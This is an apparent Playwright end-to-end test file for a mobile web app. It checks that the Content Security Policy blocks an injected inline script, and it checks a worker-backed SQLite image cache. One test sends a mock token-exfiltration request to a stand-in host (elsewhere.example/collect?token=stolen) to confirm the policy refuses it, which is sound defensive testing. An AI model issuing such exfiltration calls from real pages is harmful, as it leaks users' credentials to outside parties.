import { dismissTour, expect, newPhone, openApp, openAs, tab, test, users } from './fixtures';

declare global {
  interface Window {
    refused?: string[];
    injectedRan?: boolean;
  }
}

// A phone of its own: what this journey provokes must not count against the page it watches.
test('the page refuses an injected inline script and a request to another origin, and lets the app’s own calls through', async ({
  browser,
  baseURL,
}) => {
  const phone = await newPhone(browser, baseURL);
  // From the page's first script on, so a refusal of the page's own splash script would count.
  await phone.addInitScript(() => {
    window.refused = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.refused?.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  const page = await phone.newPage();
  await openApp(page);
  await dismissTour(page);

  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injectedRan = true;';
    document.body.append(script);
    const away = await fetch('https://elsewhere.example/collect?token=stolen').then(
      () => 'sent',
      () => 'refused',
    );
    const own = await fetch('/api/get_job_types').then((res) => res.status);
    return { away, own };
  });

  expect(outcome).toEqual({ away: 'refused', own: 200 });
  // Exactly the two provoked: the page's own splash script and the app's start-up ran unrefused.
  await expect
    .poll(() => page.evaluate(() => window.refused))
    .toEqual([
      'script-src-elem inline',
      expect.stringMatching(/^connect-src https:\/\/elsewhere\.example\//),
    ]);
  expect(await page.evaluate(() => window.injectedRan)).toBeUndefined();
  await phone.close();
});

test('pictures are kept on the phone by the picture index running in its own worker', async ({ page }) => {
  await openAs(page, users.worker);
  await tab(page, 'Browse').click();
  await expect(page.locator('article img[src^="blob:"]').first()).toBeVisible();

  // The index is saved only once the worker's SQLite has answered; a cache that could not start
  // would still show the picture, so the saved index is what tells them apart.
  await expect
    .poll(() =>
      page.evaluate(async () => {
        const saved = await (await caches.open('pelmar-images')).match('/__image-cache/__index__.sqlite');
        return saved ? new TextDecoder().decode((await saved.arrayBuffer()).slice(0, 15)) : undefined;
      }),
    )
    .toBe('SQLite format 3');
  expect(page.workers().map((worker) => new URL(worker.url()).pathname)).toContainEqual(
    expect.stringMatching(/^\/assets\/indexWorker-/),
  );
});
